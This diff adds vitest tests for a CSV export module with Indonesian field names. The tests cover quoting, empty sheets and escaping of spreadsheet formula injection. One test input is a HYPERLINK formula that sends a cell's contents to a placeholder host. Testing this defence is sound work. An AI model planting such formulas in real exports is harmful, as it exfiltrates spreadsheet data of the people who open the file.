@@ -1,0 +1,27 @@
+import { expect, test } from 'vitest';
+import { sheetsToCsv, toCsv } from './csv';
+
+test('an empty sheet says so, and fields keep what would end them', () => {
+  const sheets = [
+    { nama: 'Ringkasan', baris: [{ Keterangan: 'Kopi, "susu"', Nilai: 1.5 }] },
+    { nama: 'Per Hari', baris: [] },
+  ];
+  expect(sheetsToCsv(sheets)).toBe(
+    '\u{FEFF}RINGKASAN\nKeterangan,Nilai\n"Kopi, ""susu""",1.5\n\nPER HARI\nKeterangan\nTidak ada data pada rentang ini\n',
+  );
+});
+
+test.each([
+  ['=HYPERLINK("http://x/?t="&P35,"Ratna")', `"'=HYPERLINK(""http://x/?t=""&P35,""Ratna"")"`],
+  ['+62812345', "'+62812345"],
+  ['-2+3', "'-2+3"],
+  ['@SUM(A1)', "'@SUM(A1)"],
+  ['\t=1', "'\t=1"],
+  ['\r=1', '"\'\r=1"'],
+  ['a=1', 'a=1'],
+  [-1500, '-1500'],
+  [0.1 + 0.2, '0.3'],
+  [null, ''],
+])('%j stands in a text as %s: no guest writes formulas, and numbers stay numbers', (value, field) => {
+  expect(toCsv([{ nama: value }])).toBe(`nama\n${field}\n`);
+});
